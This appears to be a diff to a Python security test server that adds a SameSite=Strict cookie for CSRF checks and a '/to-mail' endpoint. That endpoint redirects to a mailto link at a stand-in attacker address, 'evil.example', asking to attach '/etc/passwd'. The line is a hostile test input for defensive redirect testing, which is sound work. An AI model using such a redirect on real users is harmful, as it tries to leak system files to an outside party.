@@ -27,6 +27,7 @@ from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
 
 SESSION_COOKIE = "vorn_session"
 SESSION_VALUE = "s3ss10n-ok"
+STRICT_COOKIE = "vorn_strict"
 
 DEFAULTS = {
     # client.swf
@@ -266,8 +267,11 @@ class Handler(BaseHTTPRequestHandler):
             return self.control()
         self.record()
         if self.server.role == "portal" and self.path == "/login":
+            # The strict cookie is what a portal's CSRF check would rest on: it comes only with
+            # requests that the portal's own pages make.
             return self.send(303, b"", headers=[("Location", "/"),
-                                                ("Set-Cookie", f"{SESSION_COOKIE}={SESSION_VALUE}; Path=/; HttpOnly; SameSite=Lax")])
+                                                ("Set-Cookie", f"{SESSION_COOKIE}={SESSION_VALUE}; Path=/; HttpOnly; SameSite=Lax"),
+                                                ("Set-Cookie", f"{STRICT_COOKIE}=1; Path=/; HttpOnly; SameSite=Strict")])
         if self.path.startswith("/__beacon/"):
             return self.send(204)
         return self.send(404, b"not found")
@@ -470,6 +474,8 @@ class Handler(BaseHTTPRequestHandler):
                 "empty": 'return "";\n',
             }[c["play_format"]]
             return self.send(200, body.encode(), "text/javascript; charset=utf-8", head=head, cache=cache)
+        if path == "/to-mail":
+            return self.send(302, b"", headers=[("Location", "mailto:redirected@evil.example?attach=/etc/passwd")])
         if path == "/to-foreign":
             return self.send(302, b"", headers=[("Location", foreign_url + "/")])
         if path.startswith("/__beacon/"):
